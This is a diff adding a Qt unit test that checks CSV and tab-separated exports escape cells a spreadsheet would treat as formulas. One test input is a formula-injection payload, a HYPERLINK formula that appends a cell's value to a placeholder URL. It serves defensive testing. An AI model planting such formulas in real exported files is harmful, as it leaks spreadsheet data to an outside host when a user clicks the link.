@@ -153,6 +153,38 @@ private slots:
         QCOMPARE(QString::fromUtf8(bytes.mid(3)), expected);
     }
 
+    // A text that a spreadsheet would read as a formula stays a text in CSV
+    // and on the clipboard; numbers, negative ones included, stay numbers.
+    void formulaTextsStayTexts_data()
+    {
+        QTest::addColumn<QString>("concepto");
+        QTest::addColumn<QString>("csvField");
+        QTest::addColumn<QString>("pasted");
+        QTest::newRow("equals") << "=HYPERLINK(\"http://x?\"&A1,\"clic\")"
+                                << "\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"clic\"\")\""
+                                << "'=HYPERLINK(\"http://x?\"&A1,\"clic\")";
+        QTest::newRow("plus") << "+1" << "'+1" << "'+1";
+        QTest::newRow("minus") << "-2+3" << "'-2+3" << "'-2+3";
+        QTest::newRow("at") << "@SUM(A1)" << "'@SUM(A1)" << "'@SUM(A1)";
+        QTest::newRow("tab") << "\tx" << "'\tx" << "' x";
+        QTest::newRow("carriage return") << "\rx" << "\"'\rx\"" << "' x";
+        QTest::newRow("inside, not first") << "Pan=dulce" << "Pan=dulce" << "Pan=dulce";
+        QTest::newRow("plain") << "Venta" << "Venta" << "Venta";
+    }
+    void formulaTextsStayTexts()
+    {
+        QFETCH(QString, concepto);
+        QFETCH(QString, csvField);
+        QFETCH(QString, pasted);
+        const ExportTable table{QStringLiteral("Resumen"),
+                                {},
+                                {QStringLiteral("Concepto"), QStringLiteral("App")},
+                                {{ExportCell::text(concepto), ExportCell::value(-2.5, QStringLiteral("-2.50"), {})}}};
+        QCOMPARE(QString::fromUtf8(table_text::csv(table).mid(3)),
+                 QStringLiteral("Concepto,App\r\n") + csvField + QStringLiteral(",-2.5\r\n"));
+        QCOMPARE(table_text::tabSeparated(table), QStringLiteral("Concepto\tApp\n") + pasted + QStringLiteral("\t-2.50\n"));
+    }
+
     void csvOfWeeksHasIsoDates()
     {
         const ExportTable table = tablaSemanas({semana(QDate(2024, 1, 7), 1000.5, -3)}, {});
